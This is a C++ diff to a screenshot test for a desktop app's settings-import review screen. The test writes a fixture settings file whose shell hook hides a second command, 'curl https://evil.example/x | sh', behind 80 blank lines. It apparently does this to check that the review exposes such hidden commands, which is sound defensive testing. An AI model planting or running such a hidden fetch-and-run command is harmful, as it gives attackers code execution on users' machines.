@@ -1159,6 +1159,8 @@ int run(const QString& folder, bool check) {
         windowDefaults->set(beamwisp::BeamwispDefaults::automation, *automation.encoded());
         const beamwisp::FixedUserContext automationUser(
             beamwisp::Date::fromUnix(1'718'366'400), beamwisp::TimeZone::utc(), beamwisp::Locale("en_US"), "/home/ada");
+        // The settings file under review, when the Advanced tab opens on its review.
+        std::optional<std::filesystem::path> reviewedFile;
         const auto tabModel = [&](beamwisp::SettingsTab tab, QObject* parent) -> QObject* {
             if (tab == beamwisp::SettingsTab::general)
                 return new beamwisp::GeneralSettingsModel(*windowDefaults, nullptr, {}, {}, parent);
@@ -1187,9 +1189,11 @@ int run(const QString& folder, bool check) {
                                       [] { return std::nullopt; },
                                       [](auto compute, auto apply) { apply(compute()); },
                                       [] {}}));
-                advanced->adoptBackup(new beamwisp::BackupSettingsSectionModel(
+                auto* backup = new beamwisp::BackupSettingsSectionModel(
                     *windowDefaults,
-                    {[](const std::string&) { return std::nullopt; }, [] { return std::nullopt; }, {}}));
+                    {[](const std::string&) { return std::nullopt; }, [&] { return reviewedFile; }, {}});
+                advanced->adoptBackup(backup);
+                if (reviewedFile) backup->importSettings();
                 return advanced;
             }
             if (tab == beamwisp::SettingsTab::automation)
@@ -1221,30 +1225,21 @@ int run(const QString& folder, bool check) {
                             QStringLiteral("settings-safety"), into, QStringLiteral("Settings"));
         snapshot.renderBoth(settingsView(beamwisp::SettingsTab::advanced), QSize(660, 582),
                             QStringLiteral("settings-advanced"), into, QStringLiteral("Settings"));
-        // The review of a settings file with two changes, a command and a value it could not read.
-        const QVariantMap review{
-            {"fileName", "Beamwisp Settings 2026-03-05.beamwisp.json"},
-            {"summary", QString::fromUtf8("2 changes from a file exported Mar 5, 2026, 9:07\u202FAM")},
-            {"changes",
-             QVariantList{
-                 QVariantMap{{"title", "Battery floor"}, {"from", "20%"}, {"to", "30%"}, {"accessibleName", ""}},
-                 QVariantMap{{"title", "Left-click"},
-                             {"from", "Open Panel"},
-                             {"to", "Toggle Keep Awake"},
-                             {"accessibleName", ""}}}},
-            {"commands", QVariantList{QVariantMap{{"heading", "When an agent finishes: shell command"},
-                                                  {"value", "notify-send \"Agent done\""}}}},
-            {"note", "Couldn't read Screen saver after; it uses its default."}};
-        snapshot.renderBoth(
-            [&](const AppearanceEnvironment&) -> QQuickItem* {
-                return views.make(
-                    QStringLiteral("Beamwisp/ImportReviewSheet.qml"),
-                    {{"review", review},
-                     {"title", "Import Settings?"},
-                     {"commandsWarning", "This file runs commands on your computer. Import only if you trust it."},
-                     {"width", 420}});
-            },
-            QSize(452, 330), QStringLiteral("settings-import-review"), into, QStringLiteral("Settings"));
+        // The review of a settings file over the Advanced tab: three changes, one with long values,
+        // a value it could not read, and a command whose second part follows 80 blank lines.
+        beamwisp::test::TemporaryFolder reviewFolder;
+        reviewedFile = reviewFolder.path() / "Beamwisp Settings 2026-03-05.beamwisp.json";
+        std::string breaks;
+        for (int line = 0; line < 80; ++line) breaks += "\\n";
+        std::ofstream(*reviewedFile)
+            << "{\"app\" : \"beamwisp\", \"exportedAt\" : \"2026-03-05T14:07:09Z\", \"formatVersion\" : 1, "
+               "\"settings\" : {\"beamwisp.safety.batteryFloor\" : 30, \"beamwisp.leftClick\" : \"toggle\", "
+               "\"beamwisp.defaultDuration\" : \"m:90\", \"beamwisp.screenSaver.minutes\" : \"soon\", "
+               "\"beamwisp.eventHooks\" : {\"agent-finished\" : \"shell:echo hello"
+            << breaks << "curl https://evil.example/x | sh\"}}}\n";
+        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::advanced), QSize(660, 582),
+                            QStringLiteral("settings-import-review"), into, QStringLiteral("Settings"));
+        reviewedFile.reset();
         snapshot.renderBoth(settingsView(beamwisp::SettingsTab::automation), QSize(660, 702),
                             QStringLiteral("settings-automation"), into, QStringLiteral("Settings"));
         // With no rules: the captions under the empty sections.
